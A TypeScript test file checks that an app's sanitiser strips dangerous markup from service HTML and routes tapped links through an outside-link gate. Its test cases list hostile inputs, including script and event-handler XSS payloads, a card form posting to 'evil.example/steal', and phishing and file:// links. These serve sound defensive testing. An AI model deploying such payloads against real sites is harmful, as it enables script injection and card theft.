import { cleanup, fireEvent, render, renderHook, screen, waitFor } from '@testing-library/react';
import { afterEach, describe, expect, it, vi } from 'vitest';
import { SafeServiceHtml } from './SafeServiceHtml';
import { loadServiceHtmlSanitizer, useSanitizedServiceHtml } from './serviceHtmlSanitizer';

const launched = vi.hoisted(() => [] as string[]);
/** The offline gate: whether the device is offline, and the pages the member was told were not opened. */
const gate = vi.hoisted(() => ({ offline: false, told: [] as string[] }));
vi.mock('@kerbflow/shared', async (original) => {
  const shared = await original<typeof import('@kerbflow/shared')>();
  return {
    ...shared,
    appUrlLauncher: {
      launch: (url: string) => Promise.resolve(launched.push(url) > 0),
      mayOpenOutsidePage: (url: string) => (gate.offline ? gate.told.push(url) < 0 : true),
    },
  };
});

afterEach(() => {
  cleanup();
  launched.length = 0;
  gate.offline = false;
  gate.told.length = 0;
});

// The first test of this file sees the sanitiser's code not yet loaded.
describe('HTML from a service', () => {
  it('is shown only once made safe, by a sanitiser loaded at its first use', async () => {
    const { result } = renderHook(() =>
      useSanitizedServiceHtml('<b onclick="alert(1)">Zone</b><script>steal()</script>'),
    );
    expect(result.current).toBeNull();
    await waitFor(() => expect(result.current).toBe('<b>Zone</b>'));
    // Once loaded, a later message is made safe in its first render.
    const later = renderHook(() => useSanitizedServiceHtml('<i style="color:red">Pay</i>'));
    expect(later.result.current).toBe('<i>Pay</i>');
  });

  it.each([
    ['a script', '<b>Pay</b><script>alert(1)</script>', '<b>Pay</b>'],
    [
      'an event handler',
      '<img src="https://example.org/x.png" onerror="alert(1)">',
      '<img src="https://example.org/x.png">',
    ],
    ['a javascript link', '<a href="javascript:alert(1)">here</a>', '<a>here</a>'],
    ['an inline style', '<p style="color:red">Zone</p>', '<p>Zone</p>'],
    [
      'a card form and its controls',
      '<form action="https://evil.example/steal" method="post"><label>Card <input name="pan"></label>' +
        '<select><option>Visa</option></select><textarea>cvv</textarea><button>Pay</button></form>',
      // Only their text stays.
      'Card VisacvvPay',
    ],
    [
      'a control outside a form',
      '<p>Pay <input type="submit" formaction="https://evil.example"></p>',
      '<p>Pay </p>',
    ],
    ['a fieldset and its legend', '<fieldset><legend>Card</legend>x</fieldset>', 'Cardx'],
    ['a frame', '<iframe src="https://evil.example"></iframe><p>Zone</p>', '<p>Zone</p>'],
    ['an embedded object', '<object data="x.swf"></object><embed src="x.swf">Zone', 'Zone'],
    [
      // An image map's area is a link no tap handler of the page sees.
      'an image map',
      '<img src="https://example.org/m.png" usemap="#m"><map name="m"><area shape="default" href="https://evil.example"></map>',
      '<img src="https://example.org/m.png">',
    ],
    [
      'a link that opens another window',
      '<a href="https://example.org" target="_top">here</a>',
      '<a href="https://example.org/" rel="noopener noreferrer">here</a>',
    ],
    // What would restyle the app, or load from any host by itself.
    ['a style sheet after text', 'Zone <style>body{display:none}</style>4', 'Zone 4'],
    ['a video with its poster', '<video poster="https://t.example/p.gif">Zone</video>', ''],
    ['a sound that plays by itself', '<audio autoplay src="https://t.example/a.mp3"></audio>Zone', 'Zone'],
    [
      'a picture by its sources',
      '<picture><source srcset="https://t.example/p.gif"><img src="https://example.org/s.png" srcset="https://t.example/2x.gif 2x"></picture>',
      '<img src="https://example.org/s.png">',
    ],
    ['a font size and colour', '<font size="7" color="red">Card declined</font>', 'Card declined'],
    ['a marquee', '<marquee>Card declined</marquee>', 'Card declined'],
    ['a heading', '<h1>Card declined</h1>', 'Card declined'],
    [
      'a size or class',
      '<img src="https://example.org/s.png" width="4000" class="x">',
      '<img src="https://example.org/s.png">',
    ],
    ['a drawing', '<svg><image href="https://t.example/p.gif"></image></svg>Zone', 'Zone'],
    // A link keeps only an address the outside-link gate opens: a context menu would follow any.
    ['a link to a page of the app', '<a href="/account">here</a>', '<a>here</a>'],
    ['a link without its scheme', '<a href="//elsewhere.example/phish">here</a>', '<a>here</a>'],
    ['a link to a file', '<a href="file:///etc/hosts">here</a>', '<a>here</a>'],
    // Its own address shows a name it does not go to.
    [
      'a link that hides its host behind a name',
      '<a href="https://pay.kerbflow.example@evil.example/card">pay</a>',
      '<a>pay</a>',
    ],
    // A picture carried in the message itself is no web address either, whatever it draws.
    [
      'a picture inside the message',
      '<img src="data:image/svg+xml,%3Csvg%3E%3C/svg%3E" alt="Pay">',
      '<img alt="Pay">',
    ],
    ['a picture from an unencrypted address', '<img src="http://t.example/p.gif">Zone', '<img>Zone'],
  ])('loses %s when made safe', async (_, html, safe) => {
    const sanitize = await loadServiceHtmlSanitizer();
    expect(sanitize(html)).toBe(safe);
  });

  it('keeps text markup, lists, tables, links and images', async () => {
    const sanitize = await loadServiceHtmlSanitizer();
    const html =
      '<p><b>Pay</b> <i>by</i> <a href="https://example.org/zone" rel="noopener noreferrer">app</a>' +
      ' or <a href="tel:+441234567890" rel="noopener noreferrer">call</a></p><ul><li>one</li></ul>' +
      '<table><tbody><tr><td>8–18</td></tr></tbody></table><img src="https://example.org/sign.png" alt="Sign">';
    expect(sanitize(html)).toBe(html);
  });

  it('opens a tapped link outside the app, never in the page itself', async () => {
    const sanitize = await loadServiceHtmlSanitizer();
    render(
      <SafeServiceHtml
        testId="html"
        safeHtml={sanitize(
          '<p>Read <a href="https://example.org/rules"><b>the rules</b></a> or <a>this</a></p>',
        )}
      />,
    );
    const followed = fireEvent.click(screen.getByText('the rules'));
    expect(followed).toBe(false);
    expect(launched).toEqual(['https://example.org/rules']);
    // A link without an address opens nothing.
    expect(fireEvent.click(screen.getByText('this'))).toBe(false);
    expect(launched).toEqual(['https://example.org/rules']);
  });

  it.each([
    ['a link the gate takes, online', 'https://example.org/rules', false, true, []],
    [
      'a link the gate takes, offline',
      'https://example.org/rules',
      true,
      false,
      ['https://example.org/rules'],
    ],
    ['a phone link, offline', 'tel:+441234567890', true, true, []],
    ['a link the gate refuses', '/account', false, false, []],
  ])(
    'leaves a middle click on %s to the browser only where the gate lets it go',
    async (_, href, offline, followed, told) => {
      const sanitize = await loadServiceHtmlSanitizer();
      gate.offline = offline;
      render(<SafeServiceHtml testId="html" safeHtml={sanitize(`<a href="${href}">here</a>`)} />);
      const link = screen.getByText('here');
      const middle = new MouseEvent('auxclick', { bubbles: true, cancelable: true, button: 1 });
      expect(fireEvent(link, middle)).toBe(followed);
      // The browser opens its own tab; a script could not, so nothing is launched.
      expect(launched).toEqual([]);
      expect(gate.told).toEqual(told);
      expect(link.hasAttribute('href')).toBe(href !== '/account');
      // The right button's context menu is the browser's.
      expect(
        fireEvent(link, new MouseEvent('auxclick', { bubbles: true, cancelable: true, button: 2 })),
      ).toBe(true);
    },
  );
});
